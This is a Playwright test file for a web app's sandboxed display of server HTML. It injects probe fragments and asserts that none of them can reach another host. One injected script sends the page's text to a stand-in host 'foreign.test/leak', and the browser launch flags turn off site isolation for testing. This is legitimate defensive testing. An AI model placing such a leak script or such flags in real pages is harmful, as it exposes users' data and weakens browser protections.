import { existsSync, readFileSync } from 'node:fs';
import path from 'node:path';
import type { Page, Route } from '@playwright/test';
import config from '../playwright.config.ts';
import { withPolicyMeta } from '../src/app_policy.ts';
import { allowOpenRoute, approver, expect, openRoute, screenOf, SCREENSHOTS, signIn, test } from './fixtures';

// This Chromium's renderer crashes when a sandboxed srcdoc frame's child frame is split off to a
// process of its own; the device's web view keeps a page's frames in one process. The device-like
// page below reaches the test server on this machine, which a phone's server is not: the browser's
// guard for pages that reach the local network stays out of it.
const launch = config.use!.launchOptions!;
test.use({
  launchOptions: {
    ...launch,
    args: [
      ...launch.args!,
      '--disable-site-isolation-trials',
      '--disable-features=site-per-process,IsolateOrigins,LocalNetworkAccessChecks',
    ],
  },
});

test.describe('server HTML shown from a string', () => {
  test('a fragment reaches no host: no fetch, foreign image, frame, object or refresh; its own images show and its script runs', async ({
    page,
  }) => {
    // the probe paths are the server's own, which the app's own policy would let through
    const PROBE = '/__probe/';
    const FOREIGN = 'http://foreign.test/';
    // what leaves the browser; a request the policy blocks is announced but never gets here
    const reached: string[] = [];
    const png = readFileSync(new URL('../public/images/fav.png', import.meta.url));
    const answer = (route: Route) => {
      reached.push(route.request().url());
      return route.fulfill({ status: 200, contentType: 'image/png', body: png });
    };
    await page.route(`**${PROBE}**`, answer);
    await page.route(`${FOREIGN}**`, answer);
    await allowOpenRoute(page);
    await signIn(page, approver);
    const dataPng = `data:image/png;base64,${png.toString('base64')}`;
    await openRoute(page, '/invite_detail', {
      content: [
        '<meta http-equiv="refresh" content="0;url=/__probe/refresh">',
        '<p id="x">邀请书</p>',
        `<img id="data" src="${dataPng}">`,
        '<img id="own" src="/images/fav.png">',
        `<img id="foreign" src="${FOREIGN}probe.png">`,
        `<div style="background-image:url(${FOREIGN}background.png);height:4px"></div>`,
        '<iframe src="/__probe/frame"></iframe>',
        '<object data="/__probe/object"></object>',
        '<link rel="stylesheet" href="/__probe/style.css">',
        '<script src="/__probe/script.js"></script>',
        "<script>document.getElementById('x').dataset.ran = 'yes'; fetch('/__probe/fetch')",
        ".then(() => 'reached', () => 'blocked').then((r) => { document.getElementById('x').dataset.fetch = r })</script>",
      ].join(''),
    });
    const frame = page.frameLocator('.screen-top iframe');
    const x = frame.locator('#x');
    await expect(x).toHaveAttribute('data-ran', 'yes');
    await expect(x).toHaveAttribute('data-fetch', 'blocked');
    const loaded = (id: string) => frame.locator(id).evaluate((img: HTMLImageElement) => img.complete && img.naturalWidth > 0);
    await expect.poll(() => loaded('#data')).toBe(true);
    await expect.poll(() => loaded('#own')).toBe(true);
    expect(await loaded('#foreign')).toBe(false);
    // a refresh of 0 s would have left by now
    await page.waitForTimeout(1000);
    await expect(x).toHaveText('邀请书');
    // (the test's own start script marks every frame's address with its query)
    expect((await (await page.locator('.screen-top iframe').elementHandle())!.contentFrame())!.url()).toMatch(/^about:srcdoc(\?|$)/);
    expect(reached).toEqual([]);
  });
});

test.describe('the app as a device runs it: its own files, no header, the server at another origin', () => {
  const DIST = path.join(import.meta.dirname, '..', 'dist');
  const DEVICE = 'https://localhost';
  const TYPES: Record<string, string> = {
    '.html': 'text/html; charset=utf-8',
    '.js': 'text/javascript',
    '.css': 'text/css',
    '.png': 'image/png',
    '.svg': 'image/svg+xml',
    '.json': 'application/json',
  };

  /** The web view serves the built files itself, without any header; `index.html` carries what the device build writes into it. */
  async function serveAsDevice(page: Page, serverOrigin: string, policy: (html: string) => string) {
    const { rsaPublicKey } = (await (await page.request.get(`${serverOrigin}/config.json`)).json()) as { rsaPublicKey: string };
    await page.route(`${DEVICE}/**`, (route) => {
      const name = new URL(route.request().url()).pathname;
      if (name === '/config.json') return route.fulfill({ json: { baseUrl: serverOrigin, rsaPublicKey } });
      const file = path.join(DIST, name === '/' ? 'index.html' : name);
      if (!file.startsWith(DIST) || !existsSync(file)) return route.fulfill({ status: 404 });
      const type = TYPES[path.extname(file)] ?? 'application/octet-stream';
      return route.fulfill({
        contentType: type,
        body: file.endsWith('index.html') ? policy(readFileSync(file, 'utf8')) : readFileSync(file),
      });
    });
  }

  /** Opens the app on its first run and answers the privacy question. */
  async function openOnDevice(page: Page) {
    await page.goto(`${DEVICE}/?e2e=1`);
    await page.getByRole('button', { name: /^同\s*意$/ }).click();
  }

  async function signInOnDevice(page: Page) {
    await page.getByPlaceholder('账号').fill(approver.username);
    await page.getByPlaceholder('密码', { exact: true }).fill(approver.password);
    await page.getByRole('button', { name: /^登\s*录$/ }).click();
    await page.locator('.home-page').waitFor();
  }

  /** A fragment whose script marks it, then (when `leak`) takes its own frame to another host, the text it shows in the address. */
  const fragment = (leak: boolean) =>
    '<p id="x">内部资料</p><script>document.getElementById("x").dataset.ran = "yes";' +
    (leak ? 'location.href = "https://foreign.test/leak?" + encodeURIComponent(document.getElementById("x").textContent)' : '') +
    '</script>';

  test('the login, the user agreement from the server and a shown fragment work; a fragment cannot take its frame away', async ({
    page,
    baseURL,
  }) => {
    const serverOrigin = new URL(baseURL!).origin;
    const reached: string[] = [];
    await page.route('https://foreign.test/**', (route) => {
      reached.push(route.request().url());
      return route.fulfill({ contentType: 'text/html', body: '<p>外部</p>' });
    });
    await serveAsDevice(page, serverOrigin, (html) => withPolicyMeta(html, serverOrigin));
    await openOnDevice(page);
    // the server's page, framed by the app at its device origin
    await page.getByText('《用户协议》').click();
    const agreement = screenOf(page, '/user_protocol').frameLocator('iframe');
    await expect(agreement.getByRole('heading', { name: 'Tarnvik电子采购平台用户协议' })).toBeVisible();
    await page.screenshot({ path: `${SCREENSHOTS}/device-user-agreement.png` });
    await screenOf(page, '/user_protocol').getByRole('button', { name: '返回' }).click();
    await signInOnDevice(page);
    expect(page.url()).toMatch(/^https:\/\/localhost\//);

    await openRoute(page, '/invite_detail', { content: fragment(false) });
    const frame = page.frameLocator('.screen-top iframe');
    await expect(frame.locator('#x')).toHaveAttribute('data-ran', 'yes');
    await expect(frame.locator('#x')).toHaveText('内部资料');
    await page.screenshot({ path: `${SCREENSHOTS}/device-fragment.png` });
    await page.locator('.screen-top').getByRole('button', { name: '返回' }).click();
    await openRoute(page, '/invite_detail', { content: fragment(true) });
    // the navigation would have left by now
    await page.waitForTimeout(1500);
    expect(reached).toEqual([]);
  });
});
